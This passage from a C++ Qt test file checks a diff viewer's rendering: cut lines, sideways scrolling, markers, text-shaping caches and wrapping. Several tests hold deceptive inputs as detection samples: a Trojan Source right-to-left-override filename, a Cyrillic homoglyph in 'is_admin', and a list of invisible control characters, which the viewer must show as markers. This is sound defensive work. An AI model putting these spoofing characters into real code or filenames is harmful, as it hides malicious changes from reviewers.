    diff->rows.push_back(
        {.old_side = std::nullopt, .new_side = line(3, {run("ok = True", true)}, true)});
    diff->rows.push_back({.old_side = line(4, {}), .new_side = std::nullopt});
    diff->rows.push_back({.old_side = line(5, {}), .new_side = line(4, {})});
    file = diff;
    canvas.resize(600, 300);
  }

  // Puts the file on the canvas and keeps the style, the view and a grabbed image for the helpers
  // below. Call it before `columns` or `pixels_near`. After any later scrolling the image is stale
  // until the test grabs a new one itself.
  void show(bool wrap, layout::LayoutView view = layout::LayoutView::SideBySide) {
    window::CanvasContent c;
    c.file = file;
    c.view = view;
    c.style = lines::diff_style(look.palette(), {}, 13, wrap);
    for (std::size_t k = 0; k < file->rows.size(); ++k) {
      const bool old_only = !file->rows[k].new_side;
      // Unified, each diff row is laid out as one line: the old side where there is no new one,
      // otherwise the new side. Row k of the file is thus at position k in both views, which
      // `columns` relies on.
      c.rows.emplace_back(view == layout::LayoutView::SideBySide ? whole(k)
                          : old_only                             ? one(k, Side::Old)
                                                                 : one(k, Side::New));
    }
    style = c.style;
    unified = view == layout::LayoutView::Unified;
    canvas.set_content(c);
    image = canvas.viewport()->grab().toImage();
  }

  [[nodiscard]] double advance() const {
    QFont font(QStringLiteral("Liberation Mono"));
    // Turns 13 pixels into points at the canvas's own resolution, for instance 9.75 points at 96
    // dots per inch. The width measured here then matches the columns the canvas draws, and a box
    // of many columns does not drift.
    font.setPointSizeF(13 * 72.0 / canvas.logicalDpiY());
    return QFontMetricsF(font, canvas.viewport()).horizontalAdvance(QLatin1Char('0'));
  }

  // The pixels near `ink` in the box.
  [[nodiscard]] int pixels_near(const QColor& ink, const QRect& box) const {
    // Counts pixels whose red, green and blue differences from the ink add up to less than 40.
    // That accepts slightly blended glyph pixels but not the fills, so a test compares the count
    // with a small threshold such as 8, or with 0 for no ink at all.
    int count = 0;
    for (int y = box.top(); y <= box.bottom(); ++y) {
      for (int x = box.left(); x <= box.right(); ++x) {
        const QColor seen = image.pixelColor(x, y);
        count += std::abs(seen.red() - ink.red()) + std::abs(seen.green() - ink.green()) +
                             std::abs(seen.blue() - ink.blue()) <
                         40
                     ? 1
                     : 0;
      }
    }
    return count;
  }

  // The box of columns [from, to) of the row's side (of a unified row: `Side::Old`), its top and
  // bottom pixel rows left out.
  [[nodiscard]] QRect columns(std::size_t row, Side side, double from, double to) const {
    const double width = canvas.viewport()->width();
    const double side_width = unified ? width : width / 2.0;
    const double left = side == Side::New ? side_width : 0.0;
    // Takes each row as one row height with nothing above it, which holds for this fixture's
    // content when it is not wrapped. Wrapped, only row 0 can be found this way, because its first
    // line still starts at 0.
    const double top = static_cast<double>(row) * canvas.row_height();
    // The right edge is clipped to the side, so a box that reaches past the last column does not
    // pick up the other half. One pixel is taken off at the right and bottom because `right()` and
    // `bottom()` of a `QRect` are themselves inside it, and the counting loop includes them.
    return QRectF(QPointF(left + from * advance(), top + 1),
                  QPointF(std::min(left + to * advance(), left + side_width),
                          top + canvas.row_height() - 2))
        .toAlignedRect()
        .adjusted(0, 0, -1, -1);
  }

  std::shared_ptr<const model::FileDiff> file;
  window::kit::Look look;
  lines::DiffStyle style;
  bool unified = false;
  QImage image;
  window::DiffCanvas canvas{look};
};

TEST_F(CutFile, ALineCutAtItsSideShowsThatItGoesOn) {
  show(false);
  const double half = canvas.viewport()->width() / 2.0;
  // The number of whole columns a side holds. The boxes from `fit - 1` to `fit + 1` cover the last
  // whole column and the fraction after it, which is where the mark of a cut line is drawn.
  const double fit = std::floor(half / advance());
  const QRect mark_of_command = columns(0, Side::New, fit - 1, fit + 1);
  const QRect mark_of_blanks = columns(1, Side::New, fit - 1, fit + 1);
  const QRect end_of_short = columns(2, Side::New, fit - 1, fit + 1);
  EXPECT_GT(pixels_near(style.marker, mark_of_command), 8) << "the danger ink at the cut";
  EXPECT_EQ(pixels_near(style.marker, mark_of_blanks), 0) << "only blanks are hidden";
  EXPECT_GT(pixels_near(style.dim, mark_of_blanks), 8) << "the dim ink says so";
  // Hidden, the changed blanks still show as a change under the mark.
  EXPECT_GT(pixels_near(style.inserted_change, mark_of_blanks), 8);
  EXPECT_EQ(pixels_near(style.marker, end_of_short) + pixels_near(style.dim, end_of_short), 0)
      << "a line that fits has no mark";

  show(true);
  EXPECT_EQ(pixels_near(style.marker, columns(0, Side::New, fit - 1, fit + 1)), 0)
      << "wrapped, the line goes on below: no cut";

  // Unified, the line goes on past the view's edge until the view is scrolled to its end.
  show(false, layout::LayoutView::Unified);
  const int width = canvas.viewport()->width();
  const double view_fit = std::floor(width / advance());
  const QRect edge = columns(0, Side::Old, view_fit - 1, view_fit + 1);
  EXPECT_GT(pixels_near(style.marker, edge), 8) << "the danger ink at the view's edge";
  canvas.horizontalScrollBar()->setValue(canvas.horizontalScrollBar()->maximum());
  // Scrolling repaints the canvas but not the stored image, so it is grabbed again before the same
  // box is read a second time.
  image = canvas.viewport()->grab().toImage();
  EXPECT_EQ(pixels_near(style.marker, edge), 0) << "scrolled to its end, nothing is cut";
}

TEST_F(CutFile, SideBySideTheSidesTextScrollsSidewaysUnderItsGutter) {
  show(false);
  const double half = canvas.viewport()->width() / 2.0;
  const double fit = std::floor(half / advance());
  // The command's last characters, where the side ends, and the line number in the gutter.
  const QRect tail = columns(0, Side::New, fit - 12, fit - 2);
  // The gutter's six columns. They are read before and after scrolling, to show that the number
  // keeps its place while the text slides past it.
  const QRect number = columns(0, Side::New, 0, 6);
  // Blanks fill columns 9 to 408 of the text, so the box near the side's right edge has no text
  // ink at first. Any that appears there later must come from the end of the command.
  EXPECT_EQ(pixels_near(style.text, tail), 0) << "blanks stand there before scrolling";
  EXPECT_GT(pixels_near(style.dim, number), 8);
  QScrollBar* bar = canvas.horizontalScrollBar();
  ASSERT_GT(bar->maximum(), 0) << "the widest side sets how far the text scrolls";
  EXPECT_EQ(canvas.offset().x(), 0.0) << "the rows stay put; only the text moves";

  // Shift and the wheel scroll sideways.
  QWheelEvent wheel(QPointF(10, 10), canvas.mapToGlobal(QPoint(10, 10)), QPoint(), QPoint(0, -120),
                    Qt::NoButton, Qt::ShiftModifier, Qt::NoScrollPhase, false);
  // The event is sent to the viewport, which is the widget that receives wheel input in a scroll
  // area. It holds one notch of vertical movement with Shift pressed, and the canvas has to turn
  // that into a sideways one.
  QApplication::sendEvent(canvas.viewport(), &wheel);
  EXPECT_GT(bar->value(), 0);
  EXPECT_GT(canvas.side_shift(), 0U);

  bar->setValue(bar->maximum());
  image = canvas.viewport()->grab().toImage();
  EXPECT_GT(pixels_near(style.text, tail), 8) << "the command's end is drawn in its side";
  EXPECT_EQ(pixels_near(style.marker, columns(0, Side::New, fit - 1, fit + 1)), 0)
      << "scrolled to its end, nothing is cut";
  EXPECT_GT(pixels_near(style.dim, number), 8) << "the gutter stays";
  // The sides share one shift, so scrolling to the end of the widest line carries a nine-letter
  // line wholly out to the left. The box starts after the gutter, whose number remains.
  EXPECT_EQ(pixels_near(style.text, columns(2, Side::New, 6, fit - 2)), 0)
      << "a short line scrolls out of its side";

  // The search brings its match on the cursor's line into view, and back again.
  bar->setValue(0);
  window::CanvasContent c = canvas.content();
  c.cursor = records::RowLine{0, Side::New};
  // The command begins at byte 9 + 400 = 409 and its first word covers 409 to 413. The text is
  // ASCII, so bytes and columns agree and the match can be compared directly with the shift.
  const std::size_t at = std::string("ok = True").size() + 400;
  c.search.matches[records::RowLine{0, Side::New}] = {{at, at + 4}};
  canvas.set_content(c);
  EXPECT_TRUE(canvas.reveal_cursor_match());
  const auto shift = static_cast<double>(canvas.side_shift());
  EXPECT_LE(shift, 409.0);
  // Gutter and marker take 7 columns and one more is left over at the edge, so a side shows `fit -
  // 8` columns of text. With `fit` at 38 that is 30, and the shift must lie between 383 and 409
  // for the whole match to be in view.
  EXPECT_GE(shift + fit - 8, 413.0) << "the match ends inside the side";
  c.search.matches[records::RowLine{0, Side::New}] = {{0, 2}};
  canvas.set_content(c);
  EXPECT_TRUE(canvas.reveal_cursor_match());
  EXPECT_EQ(canvas.side_shift(), 0U);
}

// The sideways keys' motions: to the end of the cursor's line, a step back and on, its start;
// side by side the sides' text moves, unified the content.
TEST_F(CutFile, TheSidesScrollSidewaysToTheCursorsLineEndAndBack) {
  using Motion = review::effect::SidewaysMotion;
  show(false);
  // The motions go by the cursor's line, and `show` sets no cursor. It is therefore added to a
  // copy of the canvas's content, which is then set again.
  window::CanvasContent c = canvas.content();
  c.cursor = records::RowLine{0, Side::New};
  canvas.set_content(c);
  const double half = canvas.viewport()->width() / 2.0;
  const double fit = std::floor(half / advance());
  const QRect tail = columns(0, Side::New, fit - 12, fit - 2);
  const QRect edge = columns(0, Side::New, fit - 1, fit + 1);
  const auto grab = [&] { image = canvas.viewport()->grab().toImage(); };
  QScrollBar* bar = canvas.horizontalScrollBar();

  // The return value tells whether the view moved. Asking for the line's end twice gives true and
  // then false, and a step left from the start gives false, so a caller can tell when there is
  // nowhere left to go.
  EXPECT_TRUE(canvas.scroll_sideways(Motion::LineEnd));
  grab();
  EXPECT_GT(pixels_near(style.text, tail), 8) << "the command's end is drawn in its side";
  EXPECT_EQ(pixels_near(style.marker, edge), 0) << "nothing of the line is cut";
  EXPECT_FALSE(canvas.scroll_sideways(Motion::LineEnd)) << "already there";

  const int end = bar->value();
  EXPECT_TRUE(canvas.scroll_sideways(Motion::Left));
  // A step is the scroll bar's own `singleStep`, so left and then right comes back to exactly the
  // same value. One step back from the end is already enough to cut the line again.
  EXPECT_EQ(bar->value(), end - bar->singleStep());
  grab();
  EXPECT_GT(pixels_near(style.marker, edge), 8) << "a step back, the line is cut again";
  EXPECT_TRUE(canvas.scroll_sideways(Motion::Right));
  EXPECT_EQ(bar->value(), end);

  EXPECT_TRUE(canvas.scroll_sideways(Motion::LineStart));
  EXPECT_EQ(canvas.side_shift(), 0U);
  grab();
  EXPECT_EQ(pixels_near(style.text, tail), 0);
  EXPECT_FALSE(canvas.scroll_sideways(Motion::Left)) << "at the start already";

  // Unified, the content scrolls, to the line's end and back.
  show(false, layout::LayoutView::Unified);
  // `show` has built new content without a cursor, so the cursor is put back before the motions
  // are tried in this view. Here the canvas's offset moves, while side by side it was the side
  // shift.
  c = canvas.content();
  c.cursor = records::RowLine{0, Side::New};
  canvas.set_content(c);
  const double view_fit = std::floor(canvas.viewport()->width() / advance());
  const QRect view_edge = columns(0, Side::Old, view_fit - 1, view_fit + 1);
  EXPECT_TRUE(canvas.scroll_sideways(Motion::LineEnd));
  grab();
  EXPECT_EQ(pixels_near(style.marker, view_edge), 0) << "unified, nothing of the line is cut";
  EXPECT_GT(pixels_near(style.text, columns(0, Side::Old, view_fit - 12, view_fit - 2)), 8);
  EXPECT_TRUE(canvas.scroll_sideways(Motion::LineStart));
  EXPECT_EQ(canvas.offset().x(), 0.0);
  show(true, layout::LayoutView::Unified);
  EXPECT_FALSE(canvas.scroll_sideways(Motion::Right)) << "wrapped, nothing is cut";
}

TEST_F(CutFile, AnEmptyDeletedLineHasItsMarkerAndTint) {
  show(false);
  const QRect marker = columns(3, Side::Old, 6, 7);  // after the gutter's six columns
  const QRect blank = columns(3, Side::Old, 10, 30);
  EXPECT_EQ(image.pixelColor(blank.center()).rgb(), style.deleted_line.rgb());
  // Measures the height of the ink in the marker's column against the deleted line's tint. A dash
  // is only a few pixels high, so the bound of 4 tells it apart from a plus sign, which a plain
  // count of pixels would not.
  const test::InkRows ink = test::ink_rows(image, marker, style.deleted_line);
  EXPECT_FALSE(ink.empty()) << "the \"-\" marker";
  EXPECT_LT(ink.height(), 4) << "a dash, not a plus or a box";
  EXPECT_EQ(image.pixelColor(columns(3, Side::New, 10, 30).center()).rgb(),
            style.missing_side.rgb());
  // An unchanged empty line has neither.
  EXPECT_EQ(image.pixelColor(columns(4, Side::Old, 10, 30).center()).rgb(),
            look.palette().background.base.color.rgb());
  EXPECT_TRUE(
      test::ink_rows(image, columns(4, Side::Old, 6, 7), look.palette().background.base.color)
          .empty());
}

// The Trojan Source characters and their kin are drawn, not obeyed: each one a marker of its
// own in the marker ink, in the order the bytes hold them.
TEST(SideText, InvisibleAndControlCharactersBecomeMarkers) {
  const model::DiffRow row{
      .old_side = std::nullopt,
      .new_side = line(1, {run("rlo\u202etxt"), run(".exe\x1b[0m", true)}, true)};
  // The six expected pieces follow from two runs. The first is cut around U+202E and the second
  // around the escape character, and "txt" and ".exe" stay apart because they belong to different
  // runs.
  const SideText text = lines::side_text(row, one(0, Side::New), Side::New, {});
  std::vector<std::pair<std::string, bool>> parts;
  for (const Piece& piece : text.pieces) {
    parts.emplace_back(piece.text, piece.marker);
  }
  const std::vector<std::pair<std::string, bool>> want{{"rlo", false},  {"<U+202E>", true},
                                                       {"txt", false},  {".exe", false},
                                                       {"\\x1b", true}, {"[0m", false}};
  EXPECT_EQ(parts, want);
  // The marker's text is eight characters, but it stands for the three UTF-8 bytes of U+202E in
  // the source. Byte offsets such as match spans count the source, so the piece has to remember
  // this length.
  EXPECT_EQ(text.pieces[1].source_bytes(), 3U);
  EXPECT_EQ(text.pieces[4].backing, Backing::Change) << "a marker keeps its run's look";
}

struct InvisibleFile : WithApp {
  // One row per character, between two letters; the last row holds none.
  static constexpr char32_t hidden[] = {0x202A, 0x202B, 0x202C, 0x202D, 0x202E, 0x2066, 0x2067,
                                        0x2068, 0x2069, 0x200E, 0x200F, 0x061C, 0x200B, 0x200C,
                                        0x200D, 0x2060, 0xFEFF, 0x2028, 0x001B, 0x000D};
  // Makes one added row per character, numbered from 1, and a last row "ab" as the
  // counter-example. Row k of the canvas thus belongs to `hidden[k]`, and the row at
  // `std::size(hidden)` must show no marker.
  InvisibleFile() {
    auto diff = std::make_shared<model::FileDiff>();
    std::uint32_t number = 1;
    for (const char32_t c : hidden) {
      std::string middle;
      append_utf8(middle, c);
      diff->rows.push_back(
          {.old_side = std::nullopt, .new_side = line(number++, {run("a" + middle + "b")}, true)});
    }
    diff->rows.push_back({.old_side = std::nullopt, .new_side = line(number, {run("ab")}, true)});
    file = diff;
    // Leaves 24 pixels for each of the 20 characters, the plain row and one spare row. All rows
    // are then in view in a single grab as long as a row is not higher than that.
    canvas.resize(500, static_cast<int>((std::size(hidden) + 2) * 24));
    window::CanvasContent c;
    c.file = file;
    c.view = layout::LayoutView::Unified;
    c.style = lines::diff_style(look.palette(), {}, 13, false);
    for (std::size_t k = 0; k < file->rows.size(); ++k) {
      c.rows.emplace_back(one(k, Side::New));
    }
    style = c.style;
    canvas.set_content(c);
  }
  // Pixels of the row near the marker ink.
  static int marker_pixels(const QImage& image, const QColor& ink, int top, int bottom) {
    // Each colour channel may differ by less than 40 on its own. The limits are clamped to the
    // image, so a band that reaches past its edge counts only the pixels that exist. The function
    // is static, so tests outside this fixture can use it on their own images.
    int count = 0;
    for (int y = std::max(top, 0); y < std::min(bottom, image.height()); ++y) {
      for (int x = 0; x < image.width(); ++x) {
        const QColor seen = image.pixelColor(x, y);
        count += std::abs(seen.red() - ink.red()) < 40 &&
                         std::abs(seen.green() - ink.green()) < 40 &&
                         std::abs(seen.blue() - ink.blue()) < 40
                     ? 1
                     : 0;
      }
    }
    return count;
  }
  std::shared_ptr<const model::FileDiff> file;
  window::kit::Look look;
  lines::DiffStyle style;
  window::DiffCanvas canvas{look};
};

// Every row of the file drawn on a canvas of 600 × 200, each row whole side by side and its new
// side unified.
struct DrawnRows {
  QImage image;
  double row_height = 0;
  QColor marker;
};

// The look and the canvas live only during the call, so everything a test needs afterwards is
// returned by value: the image, the row height and the marker colour. Rows below 200 pixels are
// not painted, so this suits files of a few rows.
DrawnRows draw_rows(const std::shared_ptr<const model::FileDiff>& diff, layout::LayoutView view) {
  window::kit::Look look;
  window::DiffCanvas canvas{look};
  canvas.resize(600, 200);
  window::CanvasContent content;
  content.file = diff;
  content.view = view;
  content.style = lines::diff_style(look.palette(), {}, 13, false);
  for (std::size_t k = 0; k < diff->rows.size(); ++k) {
    content.rows.emplace_back(view == layout::LayoutView::SideBySide ? whole(k)
                                                                     : one(k, Side::New));
  }
  canvas.set_content(content);
  return {canvas.viewport()->grab().toImage(), canvas.row_height(), content.style.marker};
}

// Changed blanks of a line changed within itself get dots, a changed line ending in a carriage
// return where the other side's line does not gets "\\r" (every line of a side or some of a mixed
// one), and a side's last line without a line feed says so, each in the marker ink, and only
// when the file says so.
TEST_F(CanvasInk, ChangedBlanksCarriageReturnsAndAMissingLastLineFeedAreMarked) {
  struct Case {
    const char* what;
    bool flags;
    std::vector<std::uint32_t> old_cr_lines;
    std::vector<std::uint32_t> new_cr_lines;
    // Rows with marker ink, on the old side and the new side.
    std::vector<std::pair<std::size_t, Side>> marked;
  };
  const std::vector<Case> cases{
      {"the file says so",
       true,
       {},
       {},
       {{0, Side::Old}, {0, Side::New}, {1, Side::Old}, {3, Side::Old}}},
      {"it does not", false, {}, {}, {{0, Side::Old}, {0, Side::New}}},
      {"mixed: new lines 2 and 3 end with a carriage return, old line 2 does not",
       false,
       {},
       {2, 3},
       {{0, Side::Old}, {0, Side::New}, {1, Side::New}, {2, Side::New}}},
      {"mixed: line 2 ends with one on both sides",
       false,
       {2},
       {2},
       {{0, Side::Old}, {0, Side::New}}},
  };
  for (const Case& c : cases) {
    auto diff = std::make_shared<model::FileDiff>();
    // A tab replaced by two blanks, between letters that stayed the same. The changed run is blank
    // on both sides, so row 0 is marked on both in every case, whatever the file's line ends are.
    diff->rows.push_back({.old_side = line(1, {run("a"), run("\t", true), run("b")}, true),
                          .new_side = line(1, {run("a"), run("  ", true), run("b")}, true)});
    diff->rows.push_back(
        {.old_side = line(2, {run("x", true)}, true), .new_side = line(2, {run("x", true)}, true)});
    diff->rows.push_back({.old_side = std::nullopt, .new_side = line(3, {run("end", true)}, true)});
    // An edit of letters: its blanks are no change of their own.
    diff->rows.push_back({.old_side = line(3, {run("a b", true)}, true),
                          .new_side = line(4, {run("a c", true)}, true)});
    diff->old_crlf = c.flags;
    diff->old_unended = c.flags;
    diff->old_cr_lines = c.old_cr_lines;
    diff->new_cr_lines = c.new_cr_lines;
    const DrawnRows drawn = draw_rows(diff, layout::LayoutView::SideBySide);
    const QImage& image = drawn.image;
    const double h = drawn.row_height;
    const int half = image.width() / 2;
    for (std::size_t k = 0; k < diff->rows.size(); ++k) {
      for (const Side side : {Side::Old, Side::New}) {
        // Cuts out one half of one row, without the pixel line at its top and bottom. Marker ink
        // of a neighbouring row or of the other side can then not be counted.
        const QImage part = image.copy(side == Side::Old ? 0 : half,
                                       static_cast<int>(static_cast<double>(k) * h) + 1, half,
                                       static_cast<int>(h) - 2);
        const int pixels = InvisibleFile::marker_pixels(part, drawn.marker, 0, part.height());
        const bool want = std::ranges::find(c.marked, std::pair(k, side)) != c.marked.end();
        // More than three pixels count as a mark, a bound low enough for small signs such as the
        // dots for blanks. The number found is printed with the row and side, which helps when a
        // font draws them differently.
        EXPECT_EQ(pixels > 3, want)
            << c.what << " row " << k << (side == Side::Old ? " old" : " new") << " " << pixels;
      }
    }
  }
}

TEST_F(InvisibleFile, EachHiddenCharacterIsDrawnAsAMarker) {
  const QImage image = canvas.viewport()->grab().toImage();
  const double h = canvas.row_height();
  // Runs one past the last hidden character on purpose, since that index is the plain row, where
  // not one pixel may be near the marker ink.
  for (std::size_t k = 0; k <= std::size(hidden); ++k) {
    const int top = static_cast<int>(static_cast<double>(k) * h) + 1;
    const int pixels = marker_pixels(image, style.marker, top, static_cast<int>(top + h) - 2);
    if (k < std::size(hidden)) {
      EXPECT_GT(pixels, 10) << "U+" << std::hex << static_cast<unsigned>(hidden[k]);
    } else {
      EXPECT_EQ(pixels, 0) << "a row without one";
    }
  }
}

// A look-alike is drawn in the marker ink even when the intra-line change cuts it out of its word
// into a run of its own; a word wholly in one script and plain ASCII are drawn as they are.
TEST_F(CanvasInk, LookalikesAreDrawnAsMarkers) {
  struct Case {
    std::vector<model::StyledRun> runs;
    bool marked;
  };
  // The first case has a Cyrillic letter as a changed run of its own between Latin ones, so the
  // word has to be judged across runs. The third has a no-break space. In the last each word keeps
  // to one script, though the line mixes several, and nothing is marked.
  const std::vector<Case> cases{
      {{run("user.is_"), run("\u0430", true), run("dmin = True")}, true},
      {{run("user.is_admin = True")}, false},
      {{run("x =\u00a0y")}, true},
      {{run("# \u043f\u0440\u0438\u0432\u0435\u0442 \u03b1\u03b2\u03b3 \u7528\u6237")}, false},
  };
  auto diff = std::make_shared<model::FileDiff>();
  for (std::size_t k = 0; k < cases.size(); ++k) {
    diff->rows.push_back(
        {.old_side = std::nullopt,
         .new_side = line(static_cast<std::uint32_t>(k + 1), cases[k].runs, true)});
  }
  const DrawnRows drawn = draw_rows(diff, layout::LayoutView::Unified);
  const double h = drawn.row_height;
  for (std::size_t k = 0; k < cases.size(); ++k) {
    const int top = static_cast<int>(static_cast<double>(k) * h) + 1;
    const int pixels =
        InvisibleFile::marker_pixels(drawn.image, drawn.marker, top, static_cast<int>(top + h) - 2);
    EXPECT_EQ(pixels > 10, cases[k].marked) << "row " << k << " " << pixels;
  }
}

// A long file of short plain lines, to scroll through.
struct LongFile : WithApp {
  // The constructor makes the 400 rows but sets no content, so each test chooses wrap, font size
  // and view itself, and its first `set_content` starts with nothing shaped for the file. The tab
  // in the new text keeps these lines from being plain letters only.
  LongFile() {
    auto diff = std::make_shared<model::FileDiff>();
    for (std::uint32_t k = 0; k < 400; ++k) {
      diff->rows.push_back(
          {.old_side = line(k + 1, {run("old text " + std::to_string(k))}, true),
           .new_side = line(k + 1, {run("new text " + std::to_string(k) + "\tend")}, true)});
    }
    file = diff;
    canvas.resize(500, 260);
  }
  window::CanvasContent content(bool wrap, double size = 13,
                                layout::LayoutView view = layout::LayoutView::SideBySide) {
    window::CanvasContent c;
    c.file = file;
    c.view = view;
    c.style = lines::diff_style(look.palette(), {}, size, wrap);
    for (std::size_t k = 0; k < file->rows.size(); ++k) {
      c.rows.emplace_back(view == layout::LayoutView::SideBySide ? whole(k) : one(k, Side::New));
    }
    return c;
  }
  // Counts the texts shaped by a step and by the painting after it. The grab belongs to the
  // measurement, because a change may do no shaping until the next frame. An empty step measures
  // what a repeated frame costs.
  std::size_t shapes_of(const std::function<void()>& step) {
    const std::size_t before = canvas.shaped_count();
    step();
    canvas.viewport()->grab();
    return canvas.shaped_count() - before;
  }
  std::shared_ptr<const model::FileDiff> file;
  window::kit::Look look;
  window::DiffCanvas canvas{look};
};

TEST_F(LongFile, ScrollingShapesOnlyNewlyVisibleRows) {
  canvas.set_content(content(false));
  // The rows a view of 260 pixels can touch, with one more for a row cut at the top as well as at
  // the bottom. Each row has two sides, hence twice this number as the limit for the first frame.
  const auto visible = static_cast<std::size_t>(std::ceil(260 / canvas.row_height())) + 1;
  EXPECT_LE(shapes_of([] {}), 2 * visible);
  EXPECT_EQ(shapes_of([] {}), 0U) << "a warm frame shapes nothing";
  const int step = static_cast<int>(canvas.row_height() * 3);
  const std::size_t scrolled = shapes_of([&] { canvas.verticalScrollBar()->setValue(step); });
  EXPECT_GE(scrolled, 4U);
  // Scrolling by three row heights uncovers three rows, or a fourth in part, with two sides each.
  // That makes at most 8 texts and 2 to spare, far fewer than a whole view.
  EXPECT_LE(scrolled, 2 * 4U + 2);
  // Font, wrap, width, file and theme each shape the view afresh.
  const std::vector<std::pair<const char*, std::function<void()>>> changes{
      {"font", [&] { canvas.set_content(content(false, 11)); }},
      {"wrap", [&] { canvas.set_content(content(true, 11)); }},
      {"width", [&] { canvas.resize(420, 260); }},
      {"file",
       [&] {
         file = std::make_shared<model::FileDiff>(*file);
         canvas.set_content(content(true, 11));
       }},
      {"theme",
       [&] {
         auto c = content(true, 11);
         c.colour_generation = 1;
         canvas.set_content(c);
       }},
  };
  // The changes build on one another: the font goes to 11 first, and later steps keep 11 and
  // wrapping on. Each step therefore differs from the one before in a single respect, and the
  // shaping it causes has that one reason. Changing their order would mix the reasons.
  for (const auto& [name, change] : changes) {
    EXPECT_GE(shapes_of(change), visible) << name;
  }
}

// A rendering opened again (a new copy, as the rendered-diff cache gives it) after another one
// draws its first frame with the text shaped before, the same pixels; a rendering of another
// identity, or the same one at another font size, is shaped afresh.
TEST_F(LongFile, TheSameRenderingOpenedAgainShapesNothing) {
  const auto rendering = [&](const char* identity) {
    auto copy = std::make_shared<model::FileDiff>(*file);
    // Each call makes a new object, so the pointer cannot be what links two openings of the same
    // rendering. Only this identity is equal, and copying the whole diff copies it too.
    copy->facts.identity = identity;
    return copy;
  };
  const auto first_rendering = rendering("rendering a");
  const auto visible = static_cast<std::size_t>(std::ceil(260 / canvas.row_height())) + 1;
  file = first_rendering;
  EXPECT_GE(shapes_of([&] { canvas.set_content(content(false)); }), visible);
  const QImage first = canvas.viewport()->grab().toImage();
  file = rendering("rendering b");
  EXPECT_GE(shapes_of([&] { canvas.set_content(content(false)); }), visible) << "another one";
  // Laid out first at another width (as before a scroll bar shows), drawn at the first one.
  file = std::make_shared<model::FileDiff>(*first_rendering);
  // The reopened copy is laid out at 480 and goes back to 500 before it is painted. If text were
  // shaped or dropped at the passing width, the count below would not be 0.
  canvas.resize(480, 260);
  canvas.set_content(content(false));
  (void)canvas.content_size();
  // The rendering with the other identity was drawn in between, so the shaped text has to outlive
  // a change of file. The image is compared as well, because reused text would be of no use if it
  // were drawn in another place.
  EXPECT_EQ(shapes_of([&] { canvas.resize(500, 260); }), 0U) << "opened again";
  EXPECT_EQ(canvas.viewport()->grab().toImage(), first);
  // From here the font is 11. Both renderings were shaped at 13 before, and neither may use that
  // text again, since its glyphs have another size.
  file = rendering("rendering b");
  EXPECT_GE(shapes_of([&] { canvas.set_content(content(false, 11)); }), visible) << "font";
  file = std::make_shared<model::FileDiff>(*first_rendering);
  EXPECT_GE(shapes_of([&] { canvas.set_content(content(false, 11)); }), visible) << "font";
}

TEST_F(LongFile, ArithmeticHeightsEqualShapedOnes) {
  const std::vector<std::string> texts{
      "plain ascii text that may or may not fit",
      "\tindented\twith tabs",
      "日本語のテキストが続きます日本語のテキスト",
      "emoji \xF0\x9F\x98\x80\xF0\x9F\x98\x80 here and there",
      "combining e\xCC\x81 marks",
      std::string(90, 'x'),
  };
  for (const double size : {7.0, 13.0, 17.5}) {
    canvas.set_content(content(true, size));
    for (const double width : {150.0, 260.0, 480.0}) {
      for (const std::string& text : texts) {
        for (const bool bold : {false, true}) {
          const model::DiffRow row{.old_side = std::nullopt,
                                   .new_side = line(1, {run(text, false, bold)})};
          const SideText side = lines::side_text(row, whole(0), Side::New, {});
          // The third argument chooses how the height is found: true computes it from column
          // counts, false shapes the text. The canvas uses the quick way for rows it has not
          // drawn, so the two must agree for tabs, wide characters, combining marks and bold, at
          // each width and font size.
          EXPECT_EQ(canvas.wrapped_height(side, width, true),
                    canvas.wrapped_height(side, width, false))
              << text << " at " << width << " px, size " << size;
        }
      }
    }
  }
}

TEST_F(LongFile, WrapOnMakesLongRowsTallerAndUnwrappedUnifiedScrollsSideways) {
  auto diff = std::make_shared<model::FileDiff>(*file);
  diff->rows[0].new_side =
      line(1, {run("\t\t\t\t\t\t\t\t\t\t\t\t\t\t\t\t\t\t\t\t\t\t\t\t\t\t\t\tend")}, true);
  // This row has 60 characters and row 0 only 31, but the tabs make row 0 the wider one. A count
  // of characters would pick this row and give about 570 pixels, well below the 129 × 7 = 903
  // required further down.
  diff->rows[1].new_side = line(2, {run(std::string(60, 'w'))}, true);
  file = diff;
  canvas.set_content(content(true));
  EXPECT_GT(canvas.content_size().height(), 400 * canvas.row_height());
  canvas.set_content(content(false, 13, layout::LayoutView::Unified));
  // The tab-indented row is the widest: 13 + 1 + 28 × 4 + 3 columns of about 7.8 px. Below the
  // last row, room for the horizontal scroll bar.
  EXPECT_NEAR(canvas.content_size().height(), 400 * canvas.row_height() + 10, 1e-6);
  EXPECT_GT(canvas.content_size().width(), 129 * 7.0);
  EXPECT_GT(canvas.horizontalScrollBar()->maximum(), 0);
}

TEST_F(LongFile, UnwrappedUnifiedShapesTheSliceUnderTheOffset) {
  auto diff = std::make_shared<model::FileDiff>(*file);
  diff->rows[0].new_side =
      line(1, {run(std::string(50000, 'x') + "MATCHED..." + std::string(2000, 'y'))}, true);
  file = diff;
  auto c = content(false, 13, layout::LayoutView::Unified);
  c.search.matches[records::RowLine{0, Side::New}] = {{50000, 50010}};
  c.search.generation = 1;
  canvas.show();
  // Opening it shapes the slice in view, not the whole line to measure its width.
  canvas.set_content(c);
  canvas.viewport()->grab();
  // The limit is 40 lines of three screens each, 500 pixels wide at 7 a column, which comes to
  // 8571 units. The first line alone has 52,010 characters, so shaping it whole would go far
  // beyond it.
  EXPECT_LT(canvas.shaped_units(), 40U * 3 * 500 / 7);
  // Works the column width back from the content's width: 13 columns of gutter and marker, 50,000
  // + 10 + 2000 of text and 2 at the end. Going through the total keeps rounding from adding up
  // over 50,000 columns.
  const double step = canvas.content_size().width() / (13 + 52010 + 2);
  const double match_x = (13 + 50000) * step;
  // Puts the start of the match 100 pixels from the left edge. The pixel read afterwards is five
  // columns further on, in the middle of the ten matched characters, so an error of a column or
  // two does not decide the result.
  canvas.horizontalScrollBar()->setValue(static_cast<int>(match_x) - 100);
  const QImage image = canvas.viewport()->grab().toImage();
  // The match is painted where its columns are, from a slice of about three screens.
  EXPECT_EQ(image.pixelColor(100 + static_cast<int>(5 * step), 1),
            canvas.content().style.search_match);
  EXPECT_LT(canvas.kept_text(), 40U * 3 * 500 / 7);
}

TEST(CellWrap, VisualLinesCoverTheTextWithoutGapOrOverlap) {
  struct Case {
    const char* what;
    // `room` is the width in columns, `prefix` what the gutter and marker take of it, and
    // `columns` the length of the text. The expected wrap is the text width of the first line and
    // of each line after it.
    std::size_t room, prefix, columns;
    lines::CellWrap want;
    std::size_t lines;
  };
  const std::vector<Case> cases{
